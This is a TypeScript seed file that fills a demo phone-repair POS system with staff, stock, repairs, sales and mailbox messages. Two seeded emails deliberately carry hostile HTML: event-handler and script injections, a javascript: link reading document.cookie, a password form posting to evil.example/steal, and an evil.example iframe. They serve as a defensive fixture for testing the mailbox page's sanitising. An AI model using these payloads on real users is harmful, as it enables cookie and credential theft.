// The demo shop that a fresh installation starts with, so that a newcomer can sign in and sell at once.
import bcrypt from 'bcryptjs';
import type { Database } from './db.ts';
import type { AuthService } from './auth.ts';

const DEMO_SHOP_ID = '5e3d0000-0000-4000-8000-000000000001';

const STAFF = [
  {
    id: '5e3d0000-0000-4000-8000-0000000000a1',
    first: 'Alex',
    last: 'Morgan',
    role: 'manager',
    pin: '1234',
    email: 'alex.morgan@demo.halvorine.local',
  },
  {
    id: '5e3d0000-0000-4000-8000-0000000000a2',
    first: 'Sam',
    last: 'Patel',
    role: 'technician',
    pin: '5678',
    email: 'sam.patel@demo.halvorine.local',
  },
  // The director sees the settings only a director may change (refund PIN, repair statuses, e-mail recipients).
  {
    id: '5e3d0000-0000-4000-8000-0000000000a3',
    first: 'Jordan',
    last: 'Reid',
    role: 'director',
    pin: '2468',
    email: 'jordan.reid@demo.halvorine.local',
  },
];

const STOCK = [
  ['5e3d0000-0000-4000-8000-0000000000b1', 'USB-C Charging Cable 1m', '5012345000011', 'Accessories', 2.1, 9.99, 40],
  ['5e3d0000-0000-4000-8000-0000000000b2', 'Tempered Glass Screen Protector', '5012345000028', 'Accessories', 0.8, 7.99, 60],
  ['5e3d0000-0000-4000-8000-0000000000b3', 'Silicone Phone Case', '5012345000035', 'Cases', 1.5, 12.5, 25],
  ['5e3d0000-0000-4000-8000-0000000000b4', '20W USB-C Wall Charger', '5012345000042', 'Chargers', 4.2, 17.99, 15],
  ['5e3d0000-0000-4000-8000-0000000000b5', 'Wireless Earbuds', '5012345000059', 'Audio', 9.5, 29.99, 8],
] as const;

// The shop's stock categories: a phone repair shop's own, and those its demo stock is filed under.
const INVENTORY_CATEGORIES = ['Screen', 'Battery', 'Charging Port', 'Back Glass', 'Camera', ...new Set(STOCK.map((s) => s[3])), 'Other'];

const SERVICES = [
  ['5e3d0000-0000-4000-8000-0000000000c1', null, 'folder', 'Repairs', null],
  ['5e3d0000-0000-4000-8000-0000000000c2', '5e3d0000-0000-4000-8000-0000000000c1', 'item', 'Screen Replacement', 79.0],
  ['5e3d0000-0000-4000-8000-0000000000c3', '5e3d0000-0000-4000-8000-0000000000c1', 'item', 'Battery Replacement', 49.0],
  ['5e3d0000-0000-4000-8000-0000000000c4', '5e3d0000-0000-4000-8000-0000000000c1', 'item', 'Diagnostic Check', 15.0],
  ['5e3d0000-0000-4000-8000-0000000000c5', null, 'folder', 'Accessories', null],
] as const;

// The mailbox starts with a few received messages; two carry the kind of HTML a hostile sender puts in
// mail (scripts, handlers, script links, a form), which the mailbox page must never run.
const MAIL = [
  {
    id: '5e3d0000-0000-4000-8000-0000000000e1',
    hoursAgo: 2,
    subject: 'Screen repair quote for my phone',
    from: 'Ann Carter <ann.carter@example.com>',
    cc: ['tom.carter@example.com'],
    html: '<p>Hello,</p><p>How much would a new screen for an iPhone 13 cost, and how long does it take?</p><p>Thanks, Ann</p>',
  },
  {
    id: '5e3d0000-0000-4000-8000-0000000000e2',
    hoursAgo: 20,
    subject: 'Your invoice is ready',
    from: 'Billing <billing@parts-supplier.example>',
    cc: [],
    html:
      '<p onmouseover="alert(1)">Your invoice is ready.</p><script>document.title="owned"</script>' +
      '<p><a href="javascript:alert(document.cookie)">View invoice</a> · <a href="https://parts-supplier.example/invoices">Supplier site</a></p>' +
      '<img src="x" onerror="alert(2)"><form action="https://evil.example/steal"><input name="password" placeholder="Password"></form>',
  },
  {
    id: '5e3d0000-0000-4000-8000-0000000000e3',
    hoursAgo: 50,
    subject: 'Re: Battery replacement',
    from: 'Ravi Shah <ravi.shah@example.com>',
    cc: [],
    html: '<p>Great, I will drop the phone in on Saturday morning. <a href="tel:+447700900123">Call me</a> if anything changes.</p><iframe src="https://evil.example"></iframe>',
  },
];

export interface SeedResult {
  seeded: boolean;
  email: string;
}

/** The demo staff joined a year before the seed, so the diary reckons them a whole holiday year. */
const STAFF_JOINED_DAYS_AGO = 365;

/** Seeds the demo shop when the database holds no shop at all; the director password opens Reports. */
export async function seedDemo(
  db: Database,
  auth: AuthService,
  email: string,
  password: string,
  directorPassword: string,
): Promise<SeedResult> {
  const shops = await db.query('select count(*)::int as n from pos.shops');
  if (Number(shops.rows[0].n) > 0) return { seeded: false, email };
  const owner = await auth.createUser(email, password, { full_name: 'Demo Owner' }, true);
  const staffHashes = await Promise.all(STAFF.map((s) => bcrypt.hash(s.pin, 10)));
  const directorHash = await bcrypt.hash(directorPassword, 10);
  await db.transaction(async (q) => {
    await q(
      `insert into pos.shops (id, name, slug, shop_type, owner_user_id) values ($1::text::uuid, 'Demo Repair Shop', 'demo-repair-shop', 'phone_repair', $2::text::uuid)`,
      [DEMO_SHOP_ID, owner.id],
    );
    await q(`insert into pos.shop_members (shop_id, user_id, role) values ($1::text::uuid, $2::text::uuid, 'owner')`, [
      DEMO_SHOP_ID,
      owner.id,
    ]);
    await q(`update pos.user_profiles set full_name = 'Demo Owner', active_shop_id = $1::text::uuid where id = $2::text::uuid`, [
      DEMO_SHOP_ID,
      owner.id,
    ]);
    await q(
      `insert into pos.shop_settings (shop_id, shop_name, shop_address, shop_phone, shop_email, vat_rate, vat_registered, currency_code,
                                      director_password, inventory_categories)
       values ($1::text::uuid, 'Demo Repair Shop', '1 High Street, Anytown', '01234 567890', 'shop@demo.halvorine.local', 20, true, 'GBP', $2,
               $3::text::jsonb)`,
      [DEMO_SHOP_ID, directorHash, JSON.stringify(INVENTORY_CATEGORIES)],
    );
    for (const [i, s] of STAFF.entries()) {
      await q(
        `insert into pos.staff (id, shop_id, name, first_name, last_name, email, role, is_active, pin_code_hash, created_at)
         values ($1::text::uuid, $2::text::uuid, $3, $4, $5, $6, $7, true, $8, now() - make_interval(days => $9::int))`,
        [s.id, DEMO_SHOP_ID, `${s.first} ${s.last}`, s.first, s.last, s.email, s.role, staffHashes[i], STAFF_JOINED_DAYS_AGO],
      );
    }
    for (const [id, parent, type, name, price] of SERVICES) {
      await q(
        `insert into pos.pos_services (id, shop_id, parent_id, type, name, price, cost_price, sort_order)
         values ($1::text::uuid, $2::text::uuid, $3::text::uuid, $4, $5, $6::text::numeric, case when $4 = 'item' then 0 end, 0)`,
        [id, DEMO_SHOP_ID, parent, type, name, price],
      );
    }
    for (const [id, name, barcode, category, cost, retail, stock] of STOCK) {
      await q(
        `insert into pos.inventory (id, shop_id, item_name, barcode, category, condition, cost_price, retail_price, stock_level, pos_service_id, custom_metadata)
         values ($1::text::uuid, $2::text::uuid, $3, $4, $5, 'New', $6::text::numeric, $7::text::numeric, $8::text::integer, $9::text::uuid, '{"stock_tracking":"counted"}')`,
        [id, DEMO_SHOP_ID, name, barcode, category, cost, retail, stock, '5e3d0000-0000-4000-8000-0000000000c5'],
      );
      await q(
        `insert into pos.inventory_pos_services (shop_id, inventory_id, pos_service_id) values ($1::text::uuid, $2::text::uuid, $3::text::uuid)`,
        [DEMO_SHOP_ID, id, '5e3d0000-0000-4000-8000-0000000000c5'],
      );
      await q(
        `insert into pos.stock_batches (shop_id, inventory_id, cost_price, qty_received, qty_remaining, source, supplier_name, received_at, created_at)
         values ($1::text::uuid, $2::text::uuid, $3::text::numeric, $4::text::integer, $4::text::integer, 'purchase', 'Demo Supplies Ltd', now() - interval '30 days', now() - interval '30 days')`,
        [DEMO_SHOP_ID, id, cost, stock],
      );
    }
    const customers = [
      ['5e3d0000-0000-4000-8000-0000000000d1', 'Jamie', 'Lee', '07700 900001', 'jamie.lee@example.com'],
      ['5e3d0000-0000-4000-8000-0000000000d2', 'Priya', 'Shah', '07700 900002', 'priya.shah@example.com'],
    ];
    for (const [id, first, last, mobile, mail] of customers) {
      await q(
        `insert into pos.customers (id, shop_id, name, first_name, last_name, mobile, email, source)
         values ($1::text::uuid, $2::text::uuid, $3, $4, $5, $6, $7, 'pos')`,
        [id, DEMO_SHOP_ID, `${first} ${last}`, first, last, mobile, mail],
      );
    }
    const repairs = [
      ['e1a70000-0000-4000-8000-00000000000e', 'ready', customers[0], 'Apple', 'iPhone 13', 'Cracked screen', 79, 2],
      ['e2a70000-0000-4000-8000-00000000000e', 'in_repair', customers[1], 'Samsung', 'Galaxy S22', 'Battery drains quickly', 49, 1],
      ['e3a70000-0000-4000-8000-00000000000e', 'collected', customers[0], 'Google', 'Pixel 7', 'Charging port loose', 59, 9],
    ] as const;
    for (const [id, status, c, make, model, issue, price, daysAgo] of repairs) {
      const created = new Date(Date.now() - daysAgo * 86_400_000);
      const ticket = `TKT-${ymd(created)}-${id.replace(/-/g, '').slice(0, 4)}`;
      await q(
        `insert into pos.repairs (id, shop_id, created_at, updated_at, ticket_number, status, customer_id, customer_first_name, customer_last_name,
                                  mobile, email, device_make, device_model, staff_member, staff_id, quoted_price, final_price,
                                  customer_reported_issue, warranty_period_days, collected_at)
         values ($1::text::uuid, $2::text::uuid, $3::text::timestamptz, $3::text::timestamptz, $4, $5, $6::text::uuid, $7, $8, $9, $10, $11, $12,
                 'Sam Patel', $13, $14::text::numeric, $14::text::numeric, $15, 90, case when $5 = 'collected' then now() end)`,
        [id, DEMO_SHOP_ID, created.toISOString(), ticket, status, c[0], c[1], c[2], c[3], c[4], make, model, STAFF[1].id, price, issue],
      );
    }
    // The customers' figures as intakes keep them: repairs booked, their prices, the latest booking.
    await q(
      `update pos.customers c set repair_count = r.n, total_spend = r.spend, last_visit = r.last
         from (select customer_id, count(*)::int as n, sum(final_price) as spend, max(created_at) as last
                 from pos.repairs where shop_id = $1::text::uuid group by customer_id) r
        where c.id = r.customer_id`,
      [DEMO_SHOP_ID],
    );
    const sales = [
      ['f1b80000-0000-4000-8000-00000000000f', 3, STOCK[0], 2, 'cash'],
      ['f2b80000-0000-4000-8000-00000000000f', 2, STOCK[2], 1, 'card'],
      ['f3b80000-0000-4000-8000-00000000000f', 1, STOCK[3], 1, 'card'],
    ] as const;
    for (const [id, daysAgo, item, qty, method] of sales) {
      const created = new Date(Date.now() - daysAgo * 86_400_000);
      const total = Math.round(item[5] * qty * 100) / 100;
      const tax = Math.round((total - total / 1.2) * 100) / 100;
      const lines = [
        {
          id: item[0],
          name: item[1],
          barcode: item[2],
          qty,
          unit_price: item[5],
          cost_price: item[4],
          line_discount_type: null,
          line_discount_value: 0,
          line_total: total,
          source: 'inventory',
          tax_included: true,
          category: item[3],
        },
      ];
      await q(
        `insert into pos.transactions (id, shop_id, created_at, type, receipt_number, subtotal, tax_amount, tax_rate, total_amount,
                                       discount_amount, promo_discount_amount, items, payment_method, payment_details, staff_id, staff_name)
         values ($1::text::uuid, $2::text::uuid, $3::text::timestamptz, 'sale', $4, $5::text::numeric, $6::text::numeric, 20, $5::text::numeric,
                 0, 0, $7::text::jsonb, $8, $9::text::jsonb, $10, 'Alex Morgan')`,
        [
          id,
          DEMO_SHOP_ID,
          created.toISOString(),
          `RCP-${ymd(created)}-${id.replace(/-/g, '').slice(0, 4)}`,
          total,
          tax,
          JSON.stringify(lines),
          method,
          method === 'cash' ? JSON.stringify({ cash_received: total, change_due: 0 }) : null,
          STAFF[0].id,
        ],
      );
    }
    for (const m of MAIL) {
      await q(
        `insert into pos.shop_mail_messages (id, shop_id, folder, subject, from_address, to_addresses, cc_addresses, html, created_at)
         values ($1::text::uuid, $2::text::uuid, 'inbox', $3, $4, $5::text::jsonb, $6::text::jsonb, $7, now() - ($8::text || ' hours')::interval)`,
        [m.id, DEMO_SHOP_ID, m.subject, m.from, JSON.stringify(['shop@demo.halvorine.local']), JSON.stringify(m.cc), m.html, m.hoursAgo],
      );
    }
  });
  return { seeded: true, email };
}

const PLATFORM_TEMPLATES = [
  {
    purpose: 'welcome_shop',
    label: 'Welcome Email',
    description: 'Sent to the owner of a newly created shop',
    subject: 'Welcome to {{app_name}}',
    body: '<h1>Welcome, {{owner_name}}</h1><p>{{shop_name}} is ready to sell. Sign in at <a href="{{link}}">{{link}}</a>.</p>',
    variables: ['app_name', 'owner_name', 'shop_name', 'link'],
  },
  {
    purpose: 'repair_ready',
    label: 'Repair Ready',
    description: 'Tells a customer that their repair can be collected',
    subject: 'Your repair {{repair_reference}} is ready',
    body: '<p>Hello {{customer_name}},</p><p>Your repair {{repair_reference}} is ready to collect from {{shop_name}}. Total due: {{total}}.</p>',
    variables: ['customer_name', 'repair_reference', 'shop_name', 'total'],
  },
];

/**
 * Seeds the demo platform owner, and the platform's first e-mail templates, when they are
 * missing; an installation that already has them keeps what it has.
 */
export async function seedPlatformAdmin(db: Database, auth: AuthService, email: string, password: string): Promise<void> {
  const known = await db.query('select id from auth.users where lower(email) = lower($1)', [email]);
  if (known.rows.length === 0) {
    const admin = await auth.createUser(email, password, { full_name: 'Platform Owner' }, true);
    // The demo console account runs the platform: it gets the platform menu instead of a shop's pages.
    await db.query('update pos.user_profiles set is_super_admin = true, is_platform_owner = true where id = $1::text::uuid', [admin.id]);
  }
  const templates = await db.query('select count(*)::int as n from pos.platform_email_templates');
  if (Number(templates.rows[0].n) > 0) return;
  for (const t of PLATFORM_TEMPLATES) {
    await db.query(
      `insert into pos.platform_email_templates (purpose, label, description, subject, body, variables)
       values ($1, $2, $3, $4, $5, $6::text::jsonb) on conflict (purpose) do nothing`,
      [t.purpose, t.label, t.description, t.subject, t.body, JSON.stringify(t.variables)],
    );
  }
}

function ymd(d: Date): string {
  const p = (n: number) => String(n).padStart(2, '0');
  return `${p(d.getFullYear() % 100)}${p(d.getMonth() + 1)}${p(d.getDate())}`;
}
